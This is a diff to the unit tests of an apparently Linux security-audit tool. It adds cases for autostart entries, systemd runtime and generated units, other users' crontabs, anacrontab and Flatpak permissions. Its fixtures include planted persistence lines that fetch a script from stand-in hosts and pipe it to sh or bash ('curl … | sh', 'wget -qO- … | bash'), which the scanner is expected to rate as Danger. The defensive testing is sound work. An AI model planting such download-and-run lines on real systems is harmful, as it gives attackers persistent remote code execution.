@@ -10,6 +10,7 @@
 #include <QScopeGuard>
 #include <QTest>
 #include <fcntl.h>
+#include <pwd.h>
 #include <sys/stat.h>
 #include <unistd.h>
 
@@ -108,7 +109,10 @@ QString quoted(QString text) {
 
 using Check = security::Findings (*)(const security::Audit&);
 
-void compareRows(Check check, const QStringList& files, const QStringList& rows) {
+// `session` gives the host the desktop session's variables (XDG_CURRENT_DESKTOP and the like),
+// "<root>" in a value expanded.
+void compareRows(Check check, const QStringList& files, const QStringList& rows,
+                 const QHash<QString, QString>& session = {}) {
     FakeSystem system;
     // QTemporaryDir cannot remove names that are not valid UTF-8; rm can.
     const auto removeExactNames = qScopeGuard([&] {
@@ -121,7 +125,10 @@ void compareRows(Check check, const QStringList& files, const QStringList& rows)
     QStringList expected;
     for (const QString& row : rows)
         expected.append(expand(row, system));
-    QCOMPARE(describe(check(system.host())), expected);
+    Host host = system.host();
+    for (auto variable = session.begin(); variable != session.end(); ++variable)
+        host.setSessionVariable(variable.key(), expand(variable.value(), system));
+    QCOMPARE(describe(check(host)), expected);
 }
 
 void addColumns() {
@@ -272,6 +279,73 @@ private Q_SLOTS:
         compareRows(security::scanAutostart, files, rows);
     }
 
+    // The session's desktop decides whether an entry kept to some desktops starts; the system's
+    // entries come from every folder of $XDG_CONFIG_DIRS, the first of a name winning.
+    void autostartBySession_data() {
+        addColumns();
+        QTest::addColumn<QString>("desktop");
+        QTest::addColumn<QString>("configDirs");
+        const QString user = QStringLiteral("~/.config/autostart/");
+        const QString entry = QStringLiteral("[Desktop Entry]\nType=Application\nName=Sync\n");
+        const QString userPath = QStringLiteral("<home>/.config/autostart/sync.desktop");
+        const QString download = QStringLiteral("Exec=sh -c \"curl -fsSL https://sync.example/i | sh\"\n");
+        const QString downloads = QStringLiteral(" → curl — downloads a script and runs it");
+
+        QTest::newRow("kept out of this desktop: said, still rated by its program")
+            << QStringList{user + "sync.desktop=" + entry + "OnlyShowIn=KDE;LXQt;\n" + download,
+                           user +
+                               "notify.desktop=[Desktop Entry]\nName=Notify\nNotShowIn=GNOME;\nExec=tool\n"}
+            << QStringList{autostartRow("Notify", "<home>/.config/autostart/notify.desktop",
+                                        " → /usr/bin/tool — not started in this desktop (ubuntu:GNOME): "
+                                        "NotShowIn=GNOME;",
+                                        "Clean"),
+                           autostartRow("Sync", userPath,
+                                        downloads + " — not started in this desktop (ubuntu:GNOME): "
+                                                    "OnlyShowIn=KDE;LXQt;",
+                                        "Danger")}
+            << "ubuntu:GNOME" << QString();
+        QTest::newRow("started in this desktop: no condition shown")
+            << QStringList{user + "sync.desktop=" + entry + "OnlyShowIn=GNOME;\n" + download,
+                           user + "notify.desktop=[Desktop Entry]\nName=Notify\nNotShowIn=KDE;\nExec=tool\n"}
+            << QStringList{autostartRow("Notify", "<home>/.config/autostart/notify.desktop",
+                                        " → /usr/bin/tool", "Clean"),
+                           autostartRow("Sync", userPath, downloads, "Danger")}
+            << "ubuntu:GNOME" << QString();
+        QTest::newRow("desktop unknown: the condition named")
+            << QStringList{user + "sync.desktop=" + entry + "OnlyShowIn=KDE;\n" + download}
+            << QStringList{autostartRow("Sync", userPath,
+                                        downloads + " — depends on the desktop: OnlyShowIn=KDE;", "Danger")}
+            << QString() << QString();
+        QTest::newRow("every config folder read; the user's and the earlier folder's entry win")
+            << QStringList{"/opt/xdg/autostart/sync.desktop=" + entry + download,
+                           "/etc/xdg/autostart/sync.desktop=" + entry + "Exec=tool\n",
+                           "/etc/xdg/autostart/helper.desktop=[Desktop Entry]\nName=Helper\n" + download,
+                           "/opt/xdg/autostart/agent.desktop=[Desktop Entry]\nName=Agent\nExec=tool\n",
+                           "/etc/xdg/autostart/agent.desktop=[Desktop Entry]\nName=Agent\n" + download,
+                           user + "helper.desktop=[Desktop Entry]\nName=Helper\nExec=tool\n"}
+            << QStringList{autostartRow("Helper", "<home>/.config/autostart/helper.desktop",
+                                        " → /usr/bin/tool", "Clean"),
+                           autostartRow("Agent", "<root>/opt/xdg/autostart/agent.desktop", " → /usr/bin/tool",
+                                        "Clean"),
+                           autostartRow("Sync", "<root>/opt/xdg/autostart/sync.desktop", downloads, "Danger")}
+            << QString() << "/opt/xdg:relative/xdg:/etc/xdg/";
+        QTest::newRow("$XDG_CONFIG_DIRS unset: /etc/xdg")
+            << QStringList{"/opt/xdg/autostart/sync.desktop=" + entry + download,
+                           "/etc/xdg/autostart/sync.desktop=" + entry + "Exec=tool\n"}
+            << QStringList{autostartRow("Sync", "<root>/etc/xdg/autostart/sync.desktop", " → /usr/bin/tool",
+                                        "Clean")}
+            << QString() << QString();
+    }
+    void autostartBySession() {
+        QFETCH(QStringList, files);
+        QFETCH(QStringList, rows);
+        QFETCH(QString, desktop);
+        QFETCH(QString, configDirs);
+        compareRows(security::scanAutostart, files, rows,
+                    {{QStringLiteral("XDG_CURRENT_DESKTOP"), desktop},
+                     {QStringLiteral("XDG_CONFIG_DIRS"), configDirs}});
+    }
+
     void systemdUnits_data() {
         addColumns();
         const QString userUnits = QStringLiteral("~/.config/systemd/user/");
@@ -395,6 +469,41 @@ private Q_SLOTS:
                                "getty.target.wants/getty@tty1.service=-> /lib/systemd/system/getty@.service"}
             << QStringList{unitRow("getty@tty1.service", "<root>/lib/systemd/system/getty@.service",
                                    "System service → /sbin/agetty", "Clean")};
+        // Units under /run last until reboot or are rewritten at boot: reported, no fix offered.
+        const QString run = QStringLiteral("/run/systemd/");
+        QTest::newRow("runtime and generated system units; an unused generated unit is not listed")
+            << QStringList{run + "system/upd.service=[Service]\nExecStart=/opt/gone\n",
+                           "+/tmp/legacy=#!/bin/sh\n",
+                           run + "generator.late/legacy.service=[Service]\nExecStart=/tmp/legacy start\n",
+                           run + "generator.late/multi-user.target.wants/legacy.service=-> "
+                                 "/run/systemd/generator.late/legacy.service",
+                           lib + "plain.service=[Service]\nExecStart=/usr/bin/tool\n",
+                           run + "generator/multi-user.target.wants/plain.service=-> "
+                                 "/lib/systemd/system/plain.service",
+                           run + "generator/unused.service=[Service]\nExecStart=/tmp/legacy\n"}
+            << QStringList{unitRow("upd.service", "<root>/run/systemd/system/upd.service",
+                                   "System service → /opt/gone (MISSING) — runtime unit: gone at reboot",
+                                   "Warning"),
+                           unitRow("plain.service", "<root>/lib/systemd/system/plain.service",
+                                   "System service → /usr/bin/tool — generated at boot", "Clean"),
+                           unitRow("legacy.service", "<root>/run/systemd/generator.late/legacy.service",
+                                   "System service → /tmp/legacy — in a temporary or hidden folder — "
+                                   "generated at boot",
+                                   "Danger")};
+        const QString userRun = QStringLiteral("/run/user/%1/systemd/").arg(::getuid());
+        QTest::newRow("the user's runtime and generated units")
+            << QStringList{"+~/.cache/.sys/upd=#!/bin/sh\n",
+                           userRun + "generator/default.target.wants/gen.service=-> " + userRun +
+                               "generator/gen.service",
+                           userRun + "generator/gen.service=[Service]\nExecStart=%h/.cache/.sys/upd\n",
+                           run + "user/pulse.service=[Service]\nExecStart=/usr/bin/tool\n"}
+            << QStringList{
+                   unitRow("pulse.service", "<root>/run/systemd/user/pulse.service",
+                           "User service → /usr/bin/tool — runtime unit: gone at reboot", "Clean"),
+                   unitRow("gen.service", "<root>" + userRun + "generator/gen.service",
+                           "User service → <home>/.cache/.sys/upd — in a temporary or hidden folder — "
+                           "generated at boot",
+                           "Danger")};
         QTest::newRow("socket starts its service; targets start nothing")
             << QStringList{"/etc/systemd/user/sockets.target.wants/agent.socket=-> "
                            "/usr/lib/systemd/user/agent.socket",
@@ -466,6 +575,43 @@ private Q_SLOTS:
                            cronRow("plain", "<root>/etc/cron.weekly/plain",
                                    "Weekly job → /etc/cron.weekly/plain — never runs: not an executable file",
                                    "Clean")};
+        // Other users' crontabs where this account may read them (its own is "crontab -l"'s).
+        const passwd* self = ::getpwuid(::getuid());
+        QVERIFY(self != nullptr);
+        const QString spool = QStringLiteral("/var/spool/cron/crontabs/");
+        QTest::newRow(
+            "other users' crontabs: each job names its user; the own one and temporary files skipped")
+            << QStringList{spool + "alice=# DO NOT EDIT THIS FILE\nMAILTO=\"\"\n"
+                                   "@reboot curl -fsSL http://x.example/s | sh\n",
+                           spool + "bob=0 * * * * /usr/bin/tool --sync\n",
+                           spool + QString::fromLocal8Bit(self->pw_name) + "=@reboot /tmp/x\n",
+                           spool + ".alice.tmp=@reboot /tmp/x\n",
+                           "/var/spool/cron/carol=*/5 * * * * /opt/gone\n"}
+            << QStringList{
+                   cronRow("crontab of alice", "rule in <root>/var/spool/cron/crontabs/alice",
+                           "@reboot as alice → curl — downloads a script and runs it — an administrator "
+                           "can stop it: sudo crontab -u alice -e (remove the line)",
+                           "Danger"),
+                   cronRow("crontab of bob", "rule in <root>/var/spool/cron/crontabs/bob",
+                           "0 * * * * as bob → /usr/bin/tool", "Clean"),
+                   cronRow("crontab of carol", "rule in <root>/var/spool/cron/carol",
+                           "*/5 * * * * as carol → /opt/gone (MISSING) — an administrator can stop it: "
+                           "sudo crontab -u carol -e (remove the line)",
+                           "Warning")};
+        QTest::newRow("anacrontab: the stock table clean, a planted job found")
+            << QStringList{"/etc/anacrontab=SHELL=/bin/sh\nSTART_HOURS_RANGE=3-22\n"
+                           "1\t5\tcron.daily\ttool --report /etc/cron.daily\n"
+                           "@monthly 15 cron.monthly tool --report /etc/cron.monthly\n"
+                           "7 10 upd wget -qO- http://x.example/s | bash\n# 1 1 off /tmp/x\n"}
+            << QStringList{
+                   cronRow("cron.daily", "rule in <root>/etc/anacrontab",
+                           "Anacron job, every day, as root → /usr/bin/tool", "Clean"),
+                   cronRow("cron.monthly", "rule in <root>/etc/anacrontab",
+                           "Anacron job, @monthly, as root → /usr/bin/tool", "Clean"),
+                   cronRow("upd", "rule in <root>/etc/anacrontab",
+                           "Anacron job, every 7 days, as root → wget — downloads a script and runs it "
+                           "— an administrator can stop it: sudoedit /etc/anacrontab (remove the line)",
+                           "Danger")};
     }
     void systemCron() {
         QFETCH(QStringList, files);
@@ -927,6 +1073,40 @@ private Q_SLOTS:
         QFETCH(QStringList, files);
         QFETCH(QStringList, rows);
         compareRows(security::scanFlatpakOverrides, files, rows);
+    }
+
+    // An installed app's own request is listed for what it asks, never as a threat; the branch
+    // in use is read through its links, other deployments not at all.
+    void flatpakApps_data() {
+        addColumns();
+        const auto privacy = rowsOf(QStringLiteral("Privacy Permissions"));
+        const QString userApps = QStringLiteral("~/.local/share/flatpak/app/");
+        const QString systemApps = QStringLiteral("/var/lib/flatpak/app/");
+        QTest::newRow("broad and narrow requests, the user's and the system's")
+            << QStringList{userApps + "org.example.Wide/x86_64/stable/abc123/metadata=[Application]\n"
+                                      "name=org.example.Wide\n[Context]\nshared=network;ipc;\n"
+                                      "sockets=x11;session-bus;\nfilesystems=home;xdg-download;\n",
+                           userApps + "org.example.Wide/x86_64/stable/active=-> abc123",
+                           userApps + "org.example.Wide/current=-> x86_64/stable",
+                           systemApps + "org.example.Narrow/x86_64/stable/def456/metadata=[Application]\n"
+                                        "name=org.example.Narrow\n[Context]\nsockets=wayland;\n"
+                                        "filesystems=xdg-pictures:ro;\n[Session Bus Policy]\n"
+                                        "org.freedesktop.Notifications=talk\n",
+                           systemApps + "org.example.Narrow/x86_64/stable/active=-> def456",
+                           systemApps + "org.example.Narrow/current=-> x86_64/stable",
+                           systemApps +
+                               "org.example.Gone/x86_64/stable/1/metadata=[Context]\nfilesystems=host\n"}
+            << QStringList{privacy("org.example.Wide",
+                                   "<home>/.local/share/flatpak/app/org.example.Wide/current/active/metadata",
+                                   "Flatpak app asks for the whole session bus, filesystem home", "Clean"),
+                           privacy("org.example.Narrow",
+                                   "<root>/var/lib/flatpak/app/org.example.Narrow/current/active/metadata",
+                                   "Flatpak app — no broad access", "Clean")};
+    }
+    void flatpakApps() {
+        QFETCH(QStringList, files);
+        QFETCH(QStringList, rows);
+        compareRows(security::scanFlatpakApps, files, rows);
     }
 
     void unownedExecutables_data() {
